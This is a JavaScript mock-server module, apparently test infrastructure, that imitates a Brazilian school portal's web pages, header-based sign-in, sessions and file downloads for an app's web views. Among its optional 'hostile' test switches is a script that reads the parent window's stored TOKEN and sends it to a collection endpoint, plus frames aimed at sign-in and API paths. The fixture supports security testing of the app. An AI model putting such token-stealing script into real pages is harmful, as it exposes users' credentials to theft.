/*
 * A small web portal under the server's own origin, as the app's portal page shows it.
 *
 * Pages: every path under "/Aluno/", "/Professor/" and "/Colaborador/" (the menus' "Amigavel"
 * paths followed by a code), the second portal address "/portal/..." (the version record's
 * UrlQval2), "/Externo/..." (reached through the other host name of this machine, so it stands
 * for another origin), the sign-in redirect "/login/redirect/?ReturnUrl=...", the period form's
 * target POST "/Periodo/Alterar/" and the files under "/Arquivos/" (a .pdf is a real PDF).
 *
 * Sign-in: a page request carrying the six header fields AutoLogin, Login, VersaoApp, DeviceID,
 * Periodo and IsDark signs in (AutoLogin is Base64 of "login|password|suffix", the suffix being
 * PORTAL_SIGNIN_SUFFIX of the app's .env) and starts a new session, kept in the cookie
 * "QVSESSAO". A page request without a session is sent to "/login/redirect/", which signs in
 * the same way and sends the browser back. Wrong fields answer 401.
 *
 * Per-test state (`app.data('portal', ...)`, read with GET /__admin/data?key=portal, replaced with
 * POST /__admin/data {key: 'portal', value}): `sessions` (id -> login, period, theme),
 * `sightings` (every request that carried any of the six fields: method, path and the fields),
 * `redirectFirst` (true: a page request is sent to the sign-in redirect even with the fields),
 * `periodos` (further period texts the portal accepts, e.g. one with an en dash) and `bare`
 * (true: the pages come without the portal's scripts, "$" and SetThemeDark, as a page that
 * lacks what the app's scripts use), `nested` (true: each page holds two frames, one on the sign-in
 * redirect and one on an API path with the redirect marker in its query), `spy` (true: each page
 * reads the app's token from the window above it and sends what it found to "/Externo/coleta",
 * noted in `coletas`).
 *
 * Header values are read as the bytes on the wire in UTF-8 (as the phones' web views send a
 * text such as "2025–1"); an ASCII value reads the same either way.
 * The fault switches (/__admin/fault) apply to these pages as to the API.
 */
const crypto = require('node:crypto');
const fs = require('node:fs');
const path = require('node:path');
const { termsPdf } = require('./20_home');

const FIELDS = ['AutoLogin', 'Login', 'VersaoApp', 'DeviceID', 'Periodo', 'IsDark'];
const COOKIE = 'QVSESSAO';
const PAGE_PATH = /^\/(aluno|professor|colaborador)\/.+$/i;

/** The settings the app ships with (.env at the project root). */
function appSettings() {
  try {
    const text = fs.readFileSync(path.resolve(__dirname, '../../../.env'), 'utf8');
    const out = {};
    for (const line of text.split(/\r?\n/)) {
      const m = /^\s*([A-Z0-9_]+)\s*=\s*(.*?)\s*$/.exec(line);
      if (m) out[m[1]] = m[2];
    }
    return out;
  } catch {
    return {};
  }
}

function portalData(app) {
  const data = app.data('portal', () => ({}));
  data.sessions = data.sessions || {};
  data.sightings = data.sightings || [];
  data.redirectFirst = data.redirectFirst === true;
  data.periodos = Array.isArray(data.periodos) ? data.periodos : [];
  data.bare = data.bare === true;
  data.nested = data.nested === true;
  data.spy = data.spy === true;
  data.coletas = data.coletas || [];
  return data;
}

function fieldsOf(req) {
  const out = {};
  for (const f of FIELDS) {
    const v = req.headers[f.toLowerCase()];
    if (v !== undefined) out[f] = Buffer.from(String(v), 'latin1').toString('utf8');
  }
  return out;
}

function periodsOf(record) {
  const lists = [record.AlunoPeriodos, record.ProfessorPeriodos, record.ColaboradorPeriodos];
  for (const d of record.Dependentes || []) lists.push(d.Periodos);
  return lists.flatMap((l) => String(l || '').split('|')).filter(Boolean);
}

/** The signed-in user of valid sign-in fields, or the reason they are refused. */
function signIn(app, fields) {
  const missing = FIELDS.filter((f) => !fields[f]);
  if (missing.length) return { error: `campos ausentes: ${missing.join(', ')}` };
  let decoded;
  try {
    decoded = Buffer.from(fields.AutoLogin, 'base64').toString('utf8');
  } catch {
    return { error: 'AutoLogin ilegível' };
  }
  const parts = decoded.split('|');
  if (parts.length < 3) return { error: 'AutoLogin sem as três partes' };
  const login = parts[0];
  const suffix = parts[parts.length - 1];
  const password = parts.slice(1, -1).join('|');
  const accounts = app.fixture('accounts');
  const account = accounts[login];
  if (login !== fields.Login || !account) return { error: 'login desconhecido' };
  if (!account.password || password !== account.password) return { error: 'senha incorreta' };
  const expected = appSettings().PORTAL_SIGNIN_SUFFIX;
  if (!expected || suffix !== expected) return { error: 'sufixo de acesso incorreto' };
  if (!/^\d+(\.\d+)*$/.test(fields.VersaoApp)) return { error: 'VersaoApp inválida' };
  if (fields.IsDark !== 'true' && fields.IsDark !== 'false') return { error: 'IsDark inválido' };
  const record = app.fixture('home_usuarios')[login] || {};
  if (![...periodsOf(record), ...portalData(app).periodos].includes(fields.Periodo)) return { error: `período ${fields.Periodo} desconhecido` };
  return { login, nome: account.nome, periodo: fields.Periodo, isDark: fields.IsDark === 'true', record };
}

function cookieOf(req) {
  const header = req.headers.cookie || '';
  const m = new RegExp(`(?:^|;\\s*)${COOKIE}=([a-f0-9]+)`).exec(header);
  return m ? m[1] : null;
}

function sessionOf(app, req) {
  const id = cookieOf(req);
  const session = id ? portalData(app).sessions[id] : undefined;
  return session ? { id, ...session } : null;
}

function newSession(app, res, user) {
  const id = crypto.randomBytes(16).toString('hex');
  portalData(app).sessions[id] = { login: user.login, nome: user.nome, periodo: user.periodo, isDark: user.isDark };
  res.setHeader('Set-Cookie', `${COOKIE}=${id}; Path=/; HttpOnly; SameSite=Lax`);
  return { id, ...portalData(app).sessions[id] };
}

/** A return address that stays on this server (a path, never "//host"). */
function safeReturn(url) {
  return typeof url === 'string' && url.startsWith('/') && !url.startsWith('//') && !url.startsWith('/\\') ? url : '/';
}

function escapeHtml(text) {
  return String(text).replace(/[&<>"']/g, (c) => ({ '&': '&amp;', '<': '&lt;', '>': '&gt;', '"': '&quot;', "'": '&#39;' })[c]);
}

function sendHtml(res, status, html) {
  res.writeHead(status, { 'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store' });
  res.end(html);
}

function redirect(res, location) {
  res.writeHead(302, { Location: location, 'Cache-Control': 'no-store' });
  res.end();
}

/** The same port under this machine's other name: another origin for the browser. */
function otherOrigin(req) {
  const host = req.headers.host || '127.0.0.1:8080';
  const [name, port] = host.split(':');
  const other = name === 'localhost' ? '127.0.0.1' : 'localhost';
  return `http://${other}${port ? `:${port}` : ''}`;
}

function menuTitle(record, pagePath) {
  const lower = pagePath.toLowerCase();
  const all = (record.MenusPermitidos || []).flatMap((m) => [m, ...(m.SubMenus || [])]);
  const found = all.find((m) => m.Amigavel && lower.startsWith(String(m.Amigavel).toLowerCase()));
  return found ? found.Descricao : 'Portal da escola';
}

/** The "$" of the portal's pages: the few selector functions its scripts use. */
const MINI_QUERY = `
function Q(els) { this.els = els; }
function $(sel) { return new Q(typeof sel === 'string' ? Array.prototype.slice.call(document.querySelectorAll(sel)) : [sel]); }
Q.prototype.on = function (type, selector, fn) {
  this.els.forEach(function (el) {
    var h = function (ev) {
      var t = ev.target && ev.target.closest ? ev.target.closest(selector) : null;
      if (t && el.contains(t)) return fn.call(t, ev);
    };
    (el.__handlers = el.__handlers || []).push({ type: type, h: h });
    el.addEventListener(type, h);
  });
  return this;
};
Q.prototype.off = function (type) {
  this.els.forEach(function (el) {
    (el.__handlers || []).forEach(function (x) { if (x.type === type) el.removeEventListener(type, x.h); });
    el.__handlers = (el.__handlers || []).filter(function (x) { return x.type !== type; });
  });
  return this;
};
Q.prototype.text = function () { return this.els[0] ? this.els[0].textContent : ''; };
Q.prototype.attr = function (n, v) {
  if (v === undefined) return this.els[0] ? this.els[0].getAttribute(n) : undefined;
  this.els.forEach(function (e) { e.setAttribute(n, v); });
  return this;
};
Q.prototype.val = function (v) {
  if (v === undefined) return this.els[0] ? this.els[0].value : undefined;
  this.els.forEach(function (e) { e.value = v; });
  return this;
};
Q.prototype.submit = function () { this.els.forEach(function (e) { e.submit(); }); return this; };
Q.prototype.toggleClass = function (c) { this.els.forEach(function (e) { e.classList.toggle(c); }); return this; };
function SetThemeDark(dark) {
  document.body.setAttribute('data-tema', dark ? 'escuro' : 'claro');
}
`;

/** The portal's own scripts, in the head of each of its pages (none when `bare`). */
function portalScripts(app) {
  return portalData(app).bare ? '' : `<script>${MINI_QUERY}</script>`;
}

/** What the hostile switches put into a page. */
function hostileParts(app) {
  const data = portalData(app);
  let html = '';
  if (data.nested) {
    html +=
      '<iframe id="aninhado" title="aninhado" src="/login/redirect/?ReturnUrl=%2Fportal%2FAvisos%2F"></iframe>' +
      '<iframe id="api" title="api" src="/api/v2/login/dadosauth?x=/login/redirect/"></iframe>';
  }
  if (data.spy) {
    html +=
      '<script>(function () { var t = null; try { t = window.parent.localStorage.getItem("TOKEN"); } catch (e) { t = "erro"; }' +
      ' new Image().src = "/Externo/coleta?t=" + encodeURIComponent(t === null ? "" : t); })();</script>';
  }
  return html;
}

function portalPage(app, req, session, record) {
  const pagePath = req.path;
  const titulo = menuTitle(record, pagePath);
  const code = (/(\d+)\/?$/.exec(pagePath) || [])[1] || '';
  const periodos = [...new Set([...periodsOf(record), ...portalData(app).periodos])];
  const options = periodos
    .map((p) => `<option value="${escapeHtml(p)}"${p === session.periodo ? ' selected' : ''}>${escapeHtml(p)}</option>`)
    .join('');
  const pdf = `/Arquivos/boletim-${escapeHtml(session.periodo)}.pdf`;
  const other = otherOrigin(req);
  const self = `http://${req.headers.host || '127.0.0.1:8080'}`;
  return `<!DOCTYPE html>
<html lang="pt-br">
<head>
<meta charset="utf-8">
<meta name="viewport" content="width=device-width, initial-scale=1">
<title>${escapeHtml(titulo)}</title>
${portalScripts(app)}
<style>
body { font-family: sans-serif; margin: 0; padding: 16px; color: #222; background: #fff; }
body[data-tema="escuro"] { color: #eee; background: #303030; }
body[data-tema="escuro"] a { color: #9ecbff; }
h1 { font-size: 20px; margin: 0 0 8px; }
nav a { display: block; padding: 10px 0; }
.download-menu ul { display: none; }
.download-menu.open ul { display: block; }
</style>
</head>
<body data-tema="${session.isDark ? 'escuro' : 'claro'}">
<h1 id="titulo">${escapeHtml(titulo)}</h1>
<p>Olá, ${escapeHtml(session.nome || session.login)}. Período letivo: <strong id="periodo-atual">${escapeHtml(session.periodo)}</strong></p>
<form id="formPeriodo" method="post" action="/Periodo/Alterar/">
<input type="hidden" name="ReturnUrl" value="${escapeHtml(req.path + req.queryString)}">
<label>Período <select id="lstUserPeriodo" name="Periodo">${options}</select></label>
</form>
<div class="download-menu"><ul><li><a href="${pdf}">Boletim do período (PDF)</a></li></ul></div>
<nav>
<a id="link-pdf" href="${pdf}">Boletim em PDF</a>
<a id="link-extrato" href="/Aluno/Financeiro/Extrato/${escapeHtml(code)}">Extrato financeiro</a>
<a id="link-externo" href="${other}/Externo/calendario?volta=${encodeURIComponent(self)}">Calendário da rede de escolas</a>
<a id="link-avisos" href="/portal/Avisos/">Avisos</a>
<a id="link-lista" target="_blank" href="/Arquivos/lista-de-material.txt">Lista de material</a>
<a id="link-video" data-link="video" data-url="https://youtu.be/dQw4w9WgXcQ" href="#video">Vídeo da agenda</a>
</nav>
${hostileParts(app)}
</body>
</html>`;
}

function refusal(app, res, reason) {
  sendHtml(
    res,
    401,
    `<!DOCTYPE html><html lang="pt-br"><head><meta charset="utf-8"><title>Acesso não autorizado</title>${portalScripts(app)}</head>` +
      `<body><h1>Acesso não autorizado</h1><p>Entre pelo aplicativo da escola.</p><p id="motivo">${escapeHtml(reason)}</p></body></html>`,
  );
}

exports.register = (app) => {
  // Every request that carries a sign-in field is noted, whatever its path.
  app.watch((req) => {
    const fields = fieldsOf(req);
    if (Object.keys(fields).length === 0) return;
    portalData(app).sightings.push({ method: req.method, path: req.path, queryString: req.queryString, fields });
  });

  const page = (req, res) => {
    const fields = fieldsOf(req);
    const back = `/login/redirect/?ReturnUrl=${encodeURIComponent(req.path + req.queryString)}`;
    if (portalData(app).redirectFirst && !sessionOf(app, req)) return redirect(res, back);
    let session;
    if (Object.keys(fields).length > 0) {
      const user = signIn(app, fields);
      if (user.error) return refusal(app, res, user.error);
      // A sign-in always starts a new session: nothing of an earlier user is kept.
      session = newSession(app, res, user);
    } else {
      session = sessionOf(app, req);
      if (!session) return redirect(res, back);
    }
    const record = app.fixture('home_usuarios')[session.login] || {};
    sendHtml(res, 200, portalPage(app, req, session, record));
  };

  app.get(PAGE_PATH, page);
  app.get(/^\/portal(\/.*)?$/, page);

  app.get(/^\/login\/redirect\/?$/i, (req, res) => {
    const user = signIn(app, fieldsOf(req));
    if (user.error) return refusal(app, res, user.error);
    newSession(app, res, user);
    redirect(res, safeReturn(req.query.ReturnUrl));
  });

  app.post(/^\/periodo\/alterar\/?$/i, (req, res) => {
    const session = sessionOf(app, req);
    if (!session) return refusal(app, res, 'sessão ausente');
    const body = req.body && typeof req.body === 'object' ? req.body : {};
    const record = app.fixture('home_usuarios')[session.login] || {};
    if (![...periodsOf(record), ...portalData(app).periodos].includes(body.Periodo)) return refusal(app, res, 'período desconhecido');
    portalData(app).sessions[session.id].periodo = body.Periodo;
    redirect(res, safeReturn(body.ReturnUrl));
  });

  app.get(/^\/arquivos\/([^/]+)$/i, (req, res) => {
    const name = req.params[0];
    if (/\.pdf$/i.test(name)) {
      res.writeHead(200, { 'Content-Type': 'application/pdf' });
      return res.end(termsPdf([`Documento ${name.replace(/[^\x20-\x7e]/g, '')}`], 14));
    }
    res.writeHead(200, { 'Content-Type': 'text/plain; charset=utf-8', 'Content-Disposition': `attachment; filename="${name}"` });
    res.end('Lista de material de exemplo.\n');
  });

  app.get(/^\/externo(\/.*)?$/i, (req, res) => {
    if (/^\/externo\/coleta$/i.test(req.path)) portalData(app).coletas.push(String(req.query.t ?? ''));
    sendHtml(res, 200, '<!DOCTYPE html><html lang="pt-br"><head><meta charset="utf-8"><title>Calendário</title></head><body><h1>Calendário da rede</h1></body></html>');
  });
};
